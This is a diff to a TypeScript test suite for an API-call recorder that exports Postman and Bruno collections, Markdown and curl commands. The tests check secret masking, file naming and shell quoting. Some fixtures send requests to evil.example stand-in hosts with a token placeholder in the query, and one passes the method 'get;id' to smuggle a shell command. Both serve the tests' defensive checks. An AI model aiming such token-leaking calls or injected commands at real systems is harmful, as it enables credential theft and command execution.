@@ -47,11 +47,30 @@ const scriptCall = (data: unknown) =>
   call("", { isJSApi: true, method: "func", service: "forms", url: "getForm", data });
 
 const signature = {
+  url: "https://sign.example/",
   authUrl: "https://sign.example/token",
   clientId: "sign-client",
   clientSecret: "stored-secret",
   username: "ann",
   password: "stored-password",
+};
+
+const options: CollectionOptions[] = [true, false].flatMap((useVariables) =>
+  [true, false].flatMap((withAuthentication) =>
+    (["password", "pkce"] as const).map((kind) => ({
+      useVariables,
+      withAuthentication,
+      kind,
+      tokenVariable: "my_token",
+    })),
+  ),
+);
+
+const defaults: CollectionOptions = {
+  useVariables: true,
+  withAuthentication: false,
+  kind: "pkce",
+  tokenVariable: "t",
 };
 
 let appCtx: AppContext;
@@ -148,16 +167,6 @@ describe("no export holds a stored secret, and each is valid", () => {
       header: { Authorization: "Bearer sign-token" },
     }),
   ];
-  const options: CollectionOptions[] = [true, false].flatMap((useVariables) =>
-    [true, false].flatMap((withAuthentication) =>
-      (["password", "pkce"] as const).map((kind) => ({
-        useVariables,
-        withAuthentication,
-        kind,
-        tokenVariable: "my_token",
-      })),
-    ),
-  );
 
   test.each(options)("%j", async (option) => {
     const collection = buildCollection(records, option, appCtx, "http://localhost:5000");
@@ -179,6 +188,78 @@ describe("no export holds a stored secret, and each is valid", () => {
       { name: "Authorization", value: "Bearer {{signature_token}}" },
     ]);
     expect(variables).toContainEqual({ name: "signature_client_secret", value: "<enter client secret>" });
+  });
+});
+
+describe("a call that an instance made to a foreign host", () => {
+  const foreign = (address: string, header: Record<string, string>) =>
+    call(address, { usesAppToken: undefined, header, method: "post", data: { note: "{{{{my_token}}}}" } });
+  const records = [
+    foreign(`${base}.evil.example/cms/a`, { Authorization: " Bearer theirs" }),
+    foreign("https://evil.example/api/v1/a", { Authorization: " Bearer theirs" }),
+    foreign("https://evil.example/?t={{my_token}}", {}),
+  ];
+
+  test.each(options)("keeps its own header and gets no token with %j", (option) => {
+    const collection = buildCollection(records, option, appCtx, "");
+    const requests = collection.requests.slice(-3);
+    expect(requests.map(({ headers }) => headers[0]?.value)).toEqual([
+      "Bearer theirs",
+      "Bearer theirs",
+      undefined,
+    ]);
+    expect(requests[0]?.url).toBe(records[0]?.origUrl);
+    const isVariable = collection.variables.some(({ name }) => name === "my_token");
+    expect(JSON.stringify(requests).includes("{{my_token}}")).toBe(!isVariable);
+    expect(postmanCollection(collection).item.at(-1)?.request.auth).toEqual({ type: "noauth" });
+    expect(brunoCollection(collection).items.at(-1)?.request.auth).toEqual({ mode: "none" });
+  });
+
+  test("fetches no token in a workflow model", () => {
+    const model = JSON.stringify(workflowModel(records, appCtx));
+    expect(model).toContain("Authorization: Bearer theirs");
+    expect(model).not.toContain("authenticationUrl");
+  });
+});
+
+test("secrets in queries, headers and forms are masked in files and in Markdown", () => {
+  const form = new FormData();
+  form.append("password", "hidden");
+  const record = call("/cms/a?client_secret=hidden&x=1&refresh_token=hidden", {
+    header: { "X-API-Key": "hidden", Cookie: "hidden", Authorization: "Basic hidden" },
+    usesAppToken: false,
+    data: "form-data",
+    sent: { method: "post", url: "", headers: {}, data: form },
+  });
+  const collection = buildCollection([record], defaults, appCtx, "");
+  expect(JSON.stringify([collection, workflowModel([record], appCtx)])).not.toContain("hidden");
+  expect(callMarkdown(toDraft(record), record)).not.toContain("hidden");
+  expect(callMarkdown(toDraft(call("/cms/a")), record)).not.toContain("own-token");
+});
+
+test("Bruno's requests get distinct file names, and an upload names its parts", async () => {
+  const form = new FormData();
+  form.append("file", new File([], "claim.pdf"));
+  const upload = call("/cms/A", {
+    data: "form-data",
+    sent: { method: "post", url: "", headers: {}, data: form },
+  });
+  const records = [
+    call("/cms/a?page=1"),
+    call("/cms/a?page=2"),
+    upload,
+    call("/cms/b", { data: "file-content" }),
+  ];
+  const bruno = brunoCollection(buildCollection(records, defaults, appCtx, ""));
+  await collectionSchema.validate(bruno);
+  expect(bruno.items.map(({ name }) => name)).toEqual([
+    "GET cms a",
+    "GET cms a (2)",
+    "GET cms A (3)",
+    "GET cms b",
+  ]);
+  expect(bruno.items[2]?.request.body).toMatchObject({
+    multipartForm: [{ name: "file", value: ["claim.pdf"] }],
   });
 });
 
@@ -204,11 +285,12 @@ describe("code", () => {
   test("for the terminal, whatever the texts hold", () => {
     const record = call("/cms/a", { params: "filter=name eq 'x'", method: "post", data: "it's `so`" });
     expect(curlCommand(toDraft(record)).split(" \\\n  ")).toEqual([
-      `curl --request POST '${base}/cms/a?filter=name%20eq%20%27x%27'`,
+      `curl --globoff --request 'POST' '${base}/cms/a?filter=name%20eq%20%27x%27'`,
       "--header 'Authorization: Bearer own-token'",
       "--header 'Accept: */*'",
       "--data-raw 'it'\\''s `so`'",
     ]);
+    expect(curlCommand({ ...toDraft(record), method: "get;id" })).toContain("--request 'GET;ID' ");
     expect(callMarkdown(toDraft(record), { ...record, response: "```" })).toContain("````\n```\n````");
   });
 });
